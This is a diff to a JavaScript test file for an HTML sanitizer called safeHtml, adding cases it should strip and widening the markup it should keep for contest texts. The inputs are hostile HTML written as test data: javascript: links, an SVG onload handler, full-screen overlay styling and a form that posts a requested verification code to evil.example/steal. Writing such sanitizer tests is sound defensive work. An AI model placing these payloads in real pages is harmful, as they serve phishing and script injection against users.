@@ -10,12 +10,26 @@ describe('safeHtml', () => {
     ['a script link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
     ['an SVG handler', '<svg><g onload="x()"></g></svg>b', 'b'],
     ['a frame', '<iframe src="https://evil.example/"></iframe>c', 'c'],
+    ['a style element, with its rules', '<style>*{color:red!important}</style><p>d</p>', '<p>d</p>'],
+    ['inline styles and positioning', '<div style="position:fixed;inset:0;z-index:9999">e</div>', '<div>e</div>'],
+    ['classes and ids that could borrow the app’s own layout', '<div class="van-overlay" id="app">f</div>', '<div>f</div>'],
+    [
+      'a form that posts off-site, with its controls',
+      '<form action="https://evil.example/steal" method="post"><label>请输入收到的验证码</label><input name="code"><select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example/">提交</button></form>',
+      '请输入收到的验证码提交',
+    ],
+    ['an attribute on a tag it is not for', '<p src="https://img.example/a.png" href="https://x.example/">g</p>', '<p>g</p>'],
+    ['a picture from a data address or another scheme', '<img src="data:image/svg+xml,<svg/>"><img src="ftp://x.example/a.png">h', '<img><img>h'],
+    ['a protocol-relative link', '<a href="//evil.example/">i</a>', '<a>i</a>'],
   ])('removes %s', (_, dirty, clean) => {
     expect(safeHtml(dirty)).toBe(clean);
   });
 
-  it('keeps ordinary markup: paragraphs, pictures, links and inline styles', () => {
-    const html = '<p style="color: red;">奖品<strong>一等</strong></p><img src="https://img.example/p.png" alt="p">';
+  it('keeps what contest texts need: formatting, lists, pictures, tables and addresses of this site', () => {
+    const html =
+      '<h2 title="t">奖品</h2><p>奖品<strong>一等</strong><em>二等</em><br><u>三</u></p><ul><li>a</li></ul><ol><li>b</li></ol>' +
+      '<img src="https://img.example/p.png" alt="p" width="100" height="50"><img src="/files/a.png">' +
+      '<table><thead><tr><th colspan="2">名次</th></tr></thead><tbody><tr><td rowspan="1">1</td></tr></tbody></table>';
     expect(safeHtml(html)).toBe(html);
   });
 
